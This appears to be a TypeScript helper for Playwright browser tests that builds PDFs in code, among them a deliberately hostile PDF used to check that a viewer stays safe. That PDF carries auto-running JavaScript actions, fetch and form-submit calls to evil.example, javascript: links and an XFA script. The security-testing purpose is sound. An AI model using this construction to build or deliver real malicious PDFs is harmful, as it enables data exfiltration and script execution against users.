import type { Page, Route } from 'playwright-core';

/** Documents the browser tests hand to the viewer in place of the stand-in's own reports. */

type Body = string | Buffer;

/** A stream object: its dictionary entries and its data, the length filled in. */
export function stream(entries: string, data: Body): Buffer {
  const bytes = typeof data === 'string' ? Buffer.from(data, 'latin1') : data;
  return Buffer.concat([
    Buffer.from(`<< ${entries} /Length ${bytes.length} >>\nstream\n`, 'latin1'),
    bytes,
    Buffer.from('\nendstream', 'latin1'),
  ]);
}

/** A PDF file of `objects`, numbered from 1 (the first is the catalog), with its cross-reference table. */
export function pdfFile(objects: readonly Body[]): Buffer {
  const parts: Buffer[] = [Buffer.from('%PDF-1.7\n', 'latin1')];
  let size = parts[0].length;
  const offsets: number[] = [];
  const add = (part: Body) => {
    const bytes = typeof part === 'string' ? Buffer.from(part, 'latin1') : part;
    parts.push(bytes);
    size += bytes.length;
  };
  objects.forEach((object, i) => {
    offsets.push(size);
    add(`${i + 1} 0 obj\n`);
    add(object);
    add('\nendobj\n');
  });
  const xref = size;
  add(`xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`);
  for (const offset of offsets) add(`${String(offset).padStart(10, '0')} 00000 n \n`);
  add(`trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`);
  return Buffer.concat(parts);
}

/** Base64 in lines of 76 characters, as many servers send it. */
export function base64Lines(file: Buffer): string {
  return (file.toString('base64').match(/.{1,76}/g) ?? []).join('\n');
}

const PAGE = '/Type /Page /Parent 2 0 R /MediaBox [0 0 612 792]';
const HELVETICA = '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>';

/** One page that reads `heading`, followed by `ballast` bytes that no page draws. */
export function headingPdf(heading: string, ballast = 0): Buffer {
  const filler = Buffer.alloc(ballast);
  // Bytes that do not compress or repeat, as a scanned page's would not.
  for (let i = 0, x = 1; i < ballast; i++) filler[i] = (x = (x * 1103515245 + 12345) >>> 0) >>> 24;
  return pdfFile([
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    `<< ${PAGE} /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R >>`,
    HELVETICA,
    stream('', `BT /F1 24 Tf 72 700 Td (${heading}) Tj ET`),
    stream('/Subtype /Ballast', filler),
  ]);
}

/** What the hostile document's scripts would do if anything ran them: a dialog, a marker, requests off the app. */
const HOSTILE_SCRIPT =
  "app.alert('pdf script ran'); window.__pdfScript = 'ran'; document.title = 'pdf script ran'; " +
  "fetch('https://evil.example/script'); this.submitForm('https://evil.example/submit');";

/** Where the hostile document's first link lies on its page, in PDF units from the bottom left. */
export const HOSTILE_LINK = { x: 72, y: 490, width: 228, height: 30, pageWidth: 612, pageHeight: 792 };

/**
 * A document that tries what a document should never get to do in the app: JavaScript in its open
 * action, its page actions, a link and a form field's actions; links to another origin and to a
 * javascript: address; a form submitted to another origin. Its form is also an XFA form whose
 * page reads "XFA FORM SHOWN" and whose script would set the marker, and its page fills a shape
 * through a PostScript function, which pdf.js would compile to code if it were let to evaluate.
 * Drawn as it must be, the page reads "SAFE REPORT" and nothing else happens.
 */
export function hostilePdf(): Buffer {
  const js = `<< /S /JavaScript /JS (${HOSTILE_SCRIPT.replace(/[\\()]/g, (c) => `\\${c}`)}) >>`;
  const link = HOSTILE_LINK;
  const xfa = `<?xml version="1.0" encoding="UTF-8"?>
<xdp:xdp xmlns:xdp="http://ns.adobe.com/xdp/">
<template xmlns="http://www.xfa.org/schema/xfa-template/3.3/">
<subform name="form1" layout="tb" locale="en_US">
<pageSet><pageArea name="Page1" id="Page1"><contentArea x="0.25in" y="0.25in" w="8in" h="10.5in"/><medium stock="letter" short="8.5in" long="11in"/></pageArea></pageSet>
<subform w="8in" h="10in">
<draw name="shown" x="1in" y="1in" w="5in" h="1in"><value><text>XFA FORM SHOWN</text></value></draw>
<field name="pin" x="1in" y="3in" w="3in" h="0.5in"><ui><textEdit/></ui>
<event activity="initialize"><script contentType="application/x-javascript">window.__pdfScript = 'xfa';</script></event>
</field>
</subform>
</subform>
</template>
</xdp:xdp>`;
  return pdfFile([
    // 1 catalog: an open action, document scripts and actions, a form that is XFA only.
    '<< /Type /Catalog /Pages 2 0 R /OpenAction 5 0 R /Names << /JavaScript << /Names [(boot) 5 0 R] >> >> ' +
      '/AA << /WC 5 0 R /WS 5 0 R /DS 5 0 R /WP 5 0 R /DP 5 0 R >> ' +
      '/AcroForm << /Fields [] /XFA 10 0 R >> /NeedsRendering true >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    `<< ${PAGE} /Resources << /Font << /F1 4 0 R >> /ColorSpace << /CS1 [/Separation /Spot /DeviceRGB 9 0 R] >> >> ` +
      '/Contents 6 0 R /Annots [7 0 R 8 0 R 11 0 R 12 0 R] /AA << /O 5 0 R /C 5 0 R >> >>',
    HELVETICA,
    js,
    stream(
      '',
      'BT /F1 24 Tf 72 700 Td (SAFE REPORT) Tj ET\n' +
        '/CS1 cs 1 scn 72 600 228 40 re f\n' +
        `BT /F1 12 Tf ${link.x} ${link.y + 10} Td (Open the statement online) Tj ET`,
    ),
    // 7 a link to another origin, then a form sent there
    `<< /Type /Annot /Subtype /Link /Rect [${link.x} ${link.y} ${link.x + link.width} ${link.y + link.height}] /Border [0 0 0] ` +
      '/A << /S /URI /URI (https://evil.example/steal?from=pdf) /Next << /S /SubmitForm /F << /FS /URL /F (https://evil.example/submit) >> >> >> >>',
    // 8 a link that runs a script, and one to a javascript: address
    '<< /Type /Annot /Subtype /Link /Rect [72 440 300 470] /Border [0 0 0] /A 5 0 R ' +
      "/PA << /S /URI /URI (javascript:window.__pdfScript='uri') >> >>",
    // 9 the PostScript tint function
    stream('/FunctionType 4 /Domain [0 1] /Range [0 1 0 1 0 1]', '{ dup dup }'),
    stream('', xfa),
    // 11 a text field whose every action is a script
    '<< /Type /Annot /Subtype /Widget /FT /Tx /T (pin) /V (1234) /Rect [72 380 300 410] /F 4 /A 5 0 R ' +
      '/AA << /K 5 0 R /F 5 0 R /V 5 0 R /C 5 0 R /Fo 5 0 R /Bl 5 0 R /E 5 0 R /X 5 0 R /D 5 0 R /U 5 0 R >> >>',
    "<< /Type /Annot /Subtype /Link /Rect [72 330 300 360] /Border [0 0 0] /A << /S /URI /URI (javascript:window.__pdfScript='link') >> >>",
  ]);
}

/**
 * Lets every "ReadPdf" reach the stand-in (which logs it), then answers it with `pdf` in place of
 * the stand-in's document. Returns the number of requests answered so far.
 */
export async function answerReadPdf(page: Page, pdf: () => string | Promise<string>): Promise<() => number> {
  let answered = 0;
  await page.route('**/ReadPdf', async (route: Route) => {
    const response = await route.fetch();
    await route.fulfill({ response, json: { pdf: await pdf() } });
    answered++;
  });
  return () => answered;
}
